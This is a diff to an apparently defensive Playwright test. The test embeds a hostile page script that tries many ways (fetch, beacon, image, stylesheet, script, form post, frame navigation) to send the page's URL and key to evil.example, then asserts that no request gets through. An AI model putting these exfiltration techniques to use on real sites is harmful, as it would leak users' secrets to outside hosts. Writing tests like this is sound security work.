@@ -17,7 +17,7 @@ async function recordEvil(context: BrowserContext): Promise<{ url: string; type:
 }
 
 /** A script in site content that tries every way a page has to send its own address (with the key) to another host. */
-const EXFILTRATION = `<p id="attack">Angriff läuft</p><button id="leave" type="button">Weiter</button>
+const EXFILTRATION = `<p id="attack">Angriff läuft</p><button id="leave" type="button">Weiter</button><button id="away" type="button">Weg</button><iframe name="sink" title="Ablage"></iframe>
 <script>
   (function () {
     var address = encodeURIComponent(location.href);
@@ -30,11 +30,15 @@ const EXFILTRATION = `<p id="attack">Angriff läuft</p><button id="leave" type="
     try { var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = 'https://evil.example/style?u=' + address; document.head.appendChild(l); tried.push('style'); } catch (e) {}
     try { var s = document.createElement('script'); s.src = 'https://evil.example/script?u=' + address; document.head.appendChild(s); tried.push('script'); } catch (e) {}
     document.getElementById('attack').textContent = 'Angriff versucht: ' + tried.join(', ');
-    // Last, as it would leave the page: a form that posts the address elsewhere.
+    // Last, as they would leave the page: a form that posts the address elsewhere (into a frame of the page).
     document.getElementById('leave').addEventListener('click', function () {
-      var form = document.createElement('form'); form.method = 'POST'; form.action = 'https://evil.example/form';
+      var form = document.createElement('form'); form.method = 'POST'; form.action = 'https://evil.example/form'; form.target = 'sink';
       var i = document.createElement('input'); i.name = 'u'; i.value = location.href; form.appendChild(i);
       document.body.appendChild(form); form.submit();
+    });
+    // Or the frame itself goes to the other host, the address in its own.
+    document.getElementById('away').addEventListener('click', function () {
+      location.href = 'https://evil.example/away?u=' + address;
     });
   })();
 </script>`
@@ -103,6 +107,9 @@ describe('hostile content', () => {
       .poll(() => frame.contentFrame().locator('#attack').innerText({ timeout: 5000 }), { timeout: 20_000 })
       .toBe('Angriff versucht: fetch, beacon, image, xhr, frame, style, script')
     await frame.contentFrame().getByRole('button', { name: 'Weiter' }).click()
+    await page.waitForTimeout(1000)
+    // A navigation is no request a page policy can refuse: the app's own policy keeps its frames on its hosts.
+    await frame.contentFrame().getByRole('button', { name: 'Weg' }).click({ timeout: 5000 })
     await page.waitForTimeout(1500)
     expect(evil).toEqual([])
     await context.close()
